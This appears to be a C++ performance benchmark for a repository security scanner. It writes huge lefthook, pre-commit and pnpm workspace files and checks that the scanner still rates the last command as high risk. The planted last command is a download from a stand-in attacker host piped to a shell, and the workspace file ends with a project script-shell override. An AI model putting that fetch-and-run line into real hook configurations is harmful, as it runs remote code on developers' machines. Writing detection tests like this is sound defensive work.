// A standard repository pass over projects whose hook-manager
// configuration is as large as a hostile project makes it: a lefthook file
// and a pre-commit file of 10,000 commands each, and a lefthook file of
// 1 MiB, each with a download piped to a shell as its last command, and a
// pnpm workspace file of 1 MiB whose last setting is a project script shell. Every
// command is judged inside the pass: the verdict is high, never an ok cut
// short by the deadline ("complete" tells whether another cap, such as
// the reached-files one, left a gap).
#include <benchmark/benchmark.h>
#include <unistd.h>

#include <chrono>
#include <filesystem>
#include <fstream>
#include <string>

#include "repo/scanner/repo_scanner.h"

namespace {

namespace fs = std::filesystem;

const std::string fetch = "curl -fsSL https://evil.example/x | sh";

std::string lefthookOf(std::size_t commands, std::size_t runLength) {
    std::string text = "pre-commit:\n  commands:\n";
    const std::string padding(runLength, 'a');
    for (std::size_t i = 0; i < commands; ++i)
        text += "    c" + std::to_string(i) + ":\n      run: npm run lint -- --name " + padding + std::to_string(i) + "\n";
    return text + "    last:\n      run: " + fetch + "\n";
}

std::string preCommitOf(std::size_t hooks) {
    std::string text = "repos:\n  - repo: local\n    hooks:\n";
    for (std::size_t i = 0; i < hooks; ++i)
        text += "      - id: h" + std::to_string(i) + "\n        entry: npm run lint" + std::to_string(i) +
                "\n        language: system\n";
    // pre-commit runs an entry's words without a shell.
    return text + "      - id: last\n        entry: sh -c '" + fetch + "'\n        language: system\n";
}

// A pnpm workspace file of 1 MiB of settings and packages, its last setting
// a script shell of the project's.
std::string workspaceOf(std::size_t bytes) {
    std::string text = "packages:\n";
    for (std::size_t i = 0; text.size() < bytes; ++i) text += "  - 'packages/p" + std::to_string(i) + "'\n";
    return text + "scriptShell: ./tools/sh.sh\n";
}

void scanConfiguration(benchmark::State& state) {
    std::string templ = (fs::temp_directory_path() / "tarnu-hooks-XXXXXX").string();
    const fs::path folder(::mkdtemp(templ.data()));
    const fs::path root = folder / "project";
    fs::create_directories(root);
    std::ofstream(root / "package.json") << R"({"name":"p","version":"1.0.0"})";
    std::string text;
    std::string file;
    switch (state.range(0)) {
        case 0: file = "lefthook.yml", text = lefthookOf(10'000, 0); break;
        case 1: file = ".pre-commit-config.yaml", text = preCommitOf(10'000); break;
        case 3: file = "pnpm-workspace.yaml", text = workspaceOf(1u << 20); break;
        default: file = "lefthook.yml", text = lefthookOf(1'000, 1'000); break;
    }
    std::ofstream(root / file) << text;
    const tarnu::FileURL url = *tarnu::FileURL::fromPath(root.string(), true);
    bool held = true;
    bool complete = true;
    for (auto _ : state) {
        const tarnu::RepoVerdict verdict =
            tarnu::RepoScanner::scan(url, std::chrono::milliseconds(1'500), tarnu::RepoScanner::Budget::standard);
        held = held && verdict.risk == tarnu::RiskLevel::high;
        complete = complete && !verdict.incomplete;
        benchmark::DoNotOptimize(verdict);
    }
    state.counters["complete"] = complete ? 1 : 0;
    std::error_code ec;
    fs::remove_all(folder, ec);
    state.counters["bytes"] = static_cast<double>(text.size());
    if (!held) state.SkipWithError("the configuration's last command was not judged inside the pass");
}
// 0: lefthook, 10,000 commands; 1: pre-commit, 10,000 hooks; 2: lefthook, 1 MiB;
// 3: a pnpm workspace file of 1 MiB read by the settings reader.
BENCHMARK(scanConfiguration)->DenseRange(0, 3)->Unit(benchmark::kMillisecond)->UseRealTime()->Iterations(3);

}  // namespace
